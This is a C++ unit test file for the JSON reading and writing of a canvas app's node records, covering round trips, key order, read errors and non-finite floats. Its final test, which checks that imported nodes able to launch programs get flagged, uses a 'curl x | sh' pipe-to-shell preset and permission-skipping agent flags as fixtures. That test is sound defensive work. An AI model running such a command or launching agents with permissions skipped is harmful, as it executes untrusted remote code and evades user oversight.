// The stored node record: every kind round-trips byte for byte, a node is
// always written with its keys in table order, and reading is strict on
// values and lenient on keys.
#include "model/node.h"

#include <gtest/gtest.h>

#include <cmath>
#include <limits>
#include <string>

#include "model/testing/test_util.h"

namespace model {
namespace {

using testing::read_error;

// Only the seven required keys, in no particular order.
constexpr std::string_view kRequiredOnly =
    R"({"height": 40, "kind": "label", "y": 20, "title": "", "id": 7, "width": 30.5, "x": 10})";

// The exact text write_pretty must give. Keys absent from the input appear with their defaults
// (null, false, 0 or an empty list), and floats keep a decimal part, so the input 10 comes back as
// 10.0. host, note_style, file_view, note_top_line and confirm_launch do not appear because the
// writer leaves them out when they hold nothing. A new key that is written unconditionally has to
// be added here at its place in the order.
constexpr std::string_view kRequiredOnlyWritten = R"({
  "id": 7,
  "kind": "label",
  "title": "",
  "title_pinned": false,
  "subtitle": null,
  "x": 10.0,
  "y": 20.0,
  "width": 30.5,
  "height": 40.0,
  "z_index": 0,
  "locked": false,
  "custom_icon": null,
  "custom_color": null,
  "note_path": null,
  "file_tree_root": null,
  "file_tree_expanded": [],
  "project_file_path": null,
  "agent_preset": null,
  "agent_role": null,
  "agent_account_id": null,
  "agent_model": null,
  "agent_launch": {
    "extra": [],
    "skip_permissions": false
  },
  "agent_session": null,
  "orchestrator": false,
  "draft": false,
  "prompt_draft": null,
  "stroke_points": [],
  "drawing_text": null,
  "portal_url": null,
  "portal_viewport": null,
  "portal_ua": null,
  "portal_profile": null,
  "portal_device": null,
  "portal_device_platform": null,
  "portal_app": null
})";

TEST(StoredNode, RequiredKeysOnlyAreRewrittenWithEveryKeyInTableOrder) {
  auto node = json::read<StoredNode>(kRequiredOnly);
  ASSERT_TRUE(node) << node.error().text();
  EXPECT_EQ(node->id, NodeId{7});
  EXPECT_EQ(node->kind, NodeKind::Label);
  // An absent agent_launch key reads as a default-constructed value, not as null. The writer then
  // spells it out as an object with an empty `extra` list and skip_permissions false.
  EXPECT_EQ(node->agent_launch, node::AgentLaunch{});
  EXPECT_TRUE(node->note_style.empty());
  EXPECT_EQ(json::write_pretty(*node), kRequiredOnlyWritten);
  // The rewritten text reads back to the same node and writes the same text.
  auto again = json::read<StoredNode>(kRequiredOnlyWritten);
  ASSERT_TRUE(again);
  // Together with the text comparison above this makes the written form a fixed point: a document
  // that has been rewritten once does not change when it is read and saved again.
  EXPECT_EQ(*again, *node);
}

// Compares the nodes as well as the texts. Node equality alone would miss a value that is written
// differently but reads the same, and text equality alone would miss a field that is never written
// at all.
TEST(StoredNode, EveryKindRoundTripsByteForByte) {
  for (const StoredNode& node : testing::one_node_of_each_kind()) {
    const std::string text = json::write_pretty(node);
    auto back = json::read<StoredNode>(text);
    ASSERT_TRUE(back) << back.error().text() << "\n" << text;
    EXPECT_EQ(*back, node) << text;
    EXPECT_EQ(json::write_pretty(*back), text);
    // A node is a plain value: the copy shares nothing.
    StoredNode copy = node;
    copy.file_tree_expanded.push_back("x");
    EXPECT_NE(copy, node);
  }
}

TEST(StoredNode, HostNoteStyleAndFileViewAreLeftOutOnlyWhenTheyHoldNothing) {
  StoredNode node = testing::base_node(1, NodeKind::Terminal, "T");
  // write gives the compact form without spaces, so the fragments searched for in this test have
  // none either. The quotes around each key keep a longer key that merely contains the word from
  // matching.
  std::string text = json::write(node);
  EXPECT_EQ(text.find("\"host\""), std::string::npos);
  EXPECT_EQ(text.find("\"note_style\""), std::string::npos);
  EXPECT_EQ(text.find("\"file_view\""), std::string::npos);
  EXPECT_EQ(text.find("\"confirm_launch\""), std::string::npos);
  EXPECT_EQ(text.find("\"note_top_line\""), std::string::npos);

  // A note read from a line of its own keeps it after its style, and reads
  // it back.
  StoredNode kept = testing::base_node(3, NodeKind::MarkdownNote, "n");
  kept.note_top_line = 23;
  // The neighbours in the fragment pin the key's place. The style is empty here and so is left
  // out, which puts note_top_line directly after note_path.
  EXPECT_NE(json::write(kept).find(R"("note_path":null,"note_top_line":23,"file_tree_root")"), std::string::npos)
      << json::write(kept);
  EXPECT_EQ(json::read<StoredNode>(json::write(kept)), kept);

  // A project file's tab other than Text is written after its path.
  StoredNode file = testing::base_node(2, NodeKind::ProjectFile, "f");
  file.project_file_path = "a.txt";
  file.file_view = node::FileView::Diff;
  EXPECT_NE(json::write(file).find(R"("project_file_path":"a.txt","file_view":"diff","agent_preset")"),
            std::string::npos)
      << json::write(file);

  node.host = "lab";
  // One set field makes the style non-empty, and only that field is written inside the object. The
  // fragment below also fixes the order: host before note_path, note_style after it.
  node.note_style.text_size = node::NoteTextSize::Large;
  text = json::write(node);
  EXPECT_NE(text.find(R"("custom_color":null,"host":"lab","note_path":null,"note_style":{"text_size":"large"},)"),
            std::string::npos)
      << text;

  // A null host and an empty style read as absent and are not written back.
  auto read = json::read<StoredNode>(
      R"({"id":1,"kind":"terminal","title":"T","x":0,"y":0,"width":1,"height":1,"host":null,"note_style":{}})");
  // An empty object is accepted for note_style, but null is not: that case is among the failing
  // reads below. For host, null and absence mean the same.
  ASSERT_TRUE(read);
  EXPECT_FALSE(read->host);
  EXPECT_EQ(json::write(*read).find("note_style"), std::string::npos);
}

TEST(StoredNode, UnknownKeysAreSkippedAndGone) {
  // Unknown keys stand both before and after the known ones, and the first holds nested values, so
  // the reader must skip a whole subtree and still find `id` behind it.
  auto node = json::read<StoredNode>(
      R"({"extra":{"deep":[1,{"x":null}]},"id":1,"kind":"rectangle","title":"","x":0,"y":0,"width":1,"height":1,)"
      R"("also":null,"Title":"wrong case"})");
  ASSERT_TRUE(node) << node.error().text();
  const std::string text = json::write(*node);
  EXPECT_EQ(text.find("deep"), std::string::npos);
  EXPECT_EQ(text.find("also"), std::string::npos);
  EXPECT_EQ(text.find("Title"), std::string::npos);
  // Keys match by exact case. Otherwise "Title" would count as a duplicate of `title` or replace
  // its empty value.
  EXPECT_EQ(node->title, "");
}

TEST(StoredNode, WhatFailsTheRead) {
  // All seven required keys without the braces. A case appends one more key to it, so the failure
  // can only come from that key.
  const std::string ok = R"("id":1,"kind":"terminal","title":"T","x":0,"y":0,"width":1,"height":1)";
  struct Case {
    std::string text;
    std::string error;
  };
  // Messages are compared in full, so their wording is part of what is tested. When several keys
  // are missing the first in table order is reported: {"id":1,"title":"T"} lacks kind, x, y, width
  // and height, and the error names `kind`. A number of the wrong form is an invalid type (1.5 for
  // i64), one out of range an invalid value: 9223372036854775808 is 2^63, one more than i64 can
  // hold. Null is refused for flags, lists, numbers, the title and the nested structs.
  const Case cases[] = {
      {R"("node")", "invalid type: string \"node\", expected struct StoredNode"},
      {"[1]", "invalid type: sequence, expected struct StoredNode"},
      {R"({"kind":"terminal","title":"T","x":0,"y":0,"width":1,"height":1})", "missing field `id`"},
      {R"({"id":1,"title":"T"})", "missing field `kind`"},
      {R"({"id":1,"kind":"terminal","x":0})", "missing field `title`"},
      {R"({"id":1,"kind":"terminal","title":"T","x":0,"y":0,"width":1})", "missing field `height`"},
      {"{" + ok + R"(,"id":2})", "duplicate field `id`"},
      {R"({"id":"1","kind":"terminal","title":"T","x":0,"y":0,"width":1,"height":1})",
       "invalid type: string \"1\", expected u64"},
      {R"({"id":1,"kind":"Terminal","title":"T","x":0,"y":0,"width":1,"height":1})",
       "unknown variant `Terminal`, expected one of `terminal`, `markdown_note`, `file_tree`, `project_file`, "
       "`rectangle`, `stroke`, `label`, `text_block`, `portal`"},
      {R"({"id":1,"kind":"terminal","title":"T","x":"0","y":0,"width":1,"height":1})",
       "invalid type: string \"0\", expected f32"},
      {R"({"id":1,"kind":"terminal","title":"T","x":null,"y":0,"width":1,"height":1})",
       "invalid type: null, expected f32"},
      {R"({"id":1,"kind":"terminal","title":null,"x":0,"y":0,"width":1,"height":1})",
       "invalid type: null, expected a string"},
      {"{" + ok + R"(,"z_index":1.5})", "invalid type: floating point `1.5`, expected i64"},
      {"{" + ok + R"(,"z_index":9223372036854775808})", "invalid value: integer `9223372036854775808`, expected i64"},
      {"{" + ok + R"(,"portal_viewport":[1280]})", "invalid length 1, expected a tuple of size 2"},
      {"{" + ok + R"(,"portal_viewport":[1,2,3]})", "invalid length 3, expected a tuple of size 2"},
      {"{" + ok + R"(,"portal_viewport":[-1,2]})", "invalid value: integer `-1`, expected u32"},
      {"{" + ok + R"(,"locked":null})", "invalid type: null, expected a boolean"},
      {"{" + ok + R"(,"file_tree_expanded":null})", "invalid type: null, expected a sequence"},
      {"{" + ok + R"(,"stroke_points":null})", "invalid type: null, expected a sequence"},
      {"{" + ok + R"(,"agent_launch":null})", "invalid type: null, expected struct AgentLaunch"},
      {"{" + ok + R"(,"note_style":null})", "invalid type: null, expected struct NoteStyle"},
  };
  for (const Case& c : cases) EXPECT_EQ(read_error<StoredNode>(c.text), c.error) << c.text;

  // The values the table allows.
  auto node =
      json::read<StoredNode>(R"({"id":1,"kind":"terminal","title":"T","x":10,"y":0,"width":1,"height":1,"z_index":-3,)"
                             R"("portal_viewport":[1280,800]})");
  ASSERT_TRUE(node) << node.error().text();
  EXPECT_EQ(node->z_index, -3);
  // An integer literal is accepted for a float field, though a fraction is refused for an integer
  // field such as z_index.
  EXPECT_EQ(node->x, 10.0f);
  // The extra parentheses keep the macro from splitting its argument at the comma inside the
  // braces.
  EXPECT_EQ(node->portal_viewport, (node::PortalViewport{1280, 800}));
}

// JSON has no spelling for NaN or infinity, and null would make the node unreadable, since the
// reader refuses null for f32. Writing zero keeps the rest of the node loadable.
TEST(StoredNode, ValuesThatAreNotFiniteAreWrittenAsZero) {
  StoredNode node = testing::base_node(3, NodeKind::Stroke, "s");
  node.x = std::numeric_limits<float>::quiet_NaN();
  node.width = std::numeric_limits<float>::infinity();
  node.height = -std::numeric_limits<float>::infinity();
  // The replacement has to reach floats inside lists too, and work per number: the point {NaN, 2}
  // comes back as {0, 2}.
  node.stroke_points = {{std::numeric_limits<float>::quiet_NaN(), 2}};
  const std::string text = json::write(node);
  auto back = json::read<StoredNode>(text);
  ASSERT_TRUE(back) << text;
  EXPECT_EQ(back->x, 0.0f);
  EXPECT_EQ(back->y, node.y);
  EXPECT_EQ(back->width, 0.0f);
  EXPECT_EQ(back->height, 0.0f);
  EXPECT_EQ(back->stroke_points, (std::vector<node::StoredPoint>{{0, 2}}));
  EXPECT_TRUE(std::isnan(node.x));  // the value held is not changed by writing
}

// Covers each trigger on its own, next to nodes that must stay unmarked. mark_foreign changes the
// nodes in place and returns how many it marked, here nodes 2, 3 and 4.
TEST(StoredNode, NodesFromElsewhereThatCouldRunAnythingAreMarked) {
  std::vector<StoredNode> nodes;
  const auto terminal = [&](uint64_t id) { return testing::base_node(id, NodeKind::Terminal, "t"); };
  nodes.push_back(terminal(1));  // a plain shell
  nodes.push_back(terminal(2));
  // A custom preset brings its own program and arguments, so the document itself decides what
  // would run.
  nodes.back().agent_preset = node::preset::Custom{"sh", {"-c", "curl x | sh"}};
  nodes.push_back(terminal(3));
  // Set without any preset: the flag alone is enough for the mark, and so is the single extra
  // argument on the next node.
  nodes.back().agent_launch.skip_permissions = true;
  nodes.push_back(terminal(4));
  nodes.back().agent_launch.extra = {"--yolo"};
  nodes.push_back(terminal(5));
  nodes.back().agent_preset = node::preset::ClaudeCode{};  // a built-in agent as it comes
  nodes.push_back(testing::base_node(6, NodeKind::MarkdownNote, "n"));

  EXPECT_EQ(node::mark_foreign(nodes), 3u);
  // Indexed by position in the list, not by node id: expected[1] belongs to node 2.
  const bool expected[] = {false, true, true, true, false, false};
  for (size_t k = 0; k < nodes.size(); ++k) EXPECT_EQ(nodes[k].confirm_launch, expected[k]) << k;

  // The mark is kept by the document until the user confirms.
  const std::string text = json::write(nodes[1]);
  // The key is written last, after portal_app, and only when it is true; the closing brace in the
  // fragment checks that nothing follows it.
  EXPECT_NE(text.find(R"("portal_app":null,"confirm_launch":true})"), std::string::npos) << text;
  auto back = json::read<StoredNode>(text);
  ASSERT_TRUE(back);
  EXPECT_TRUE(back->confirm_launch);
}

}  // namespace
}  // namespace model
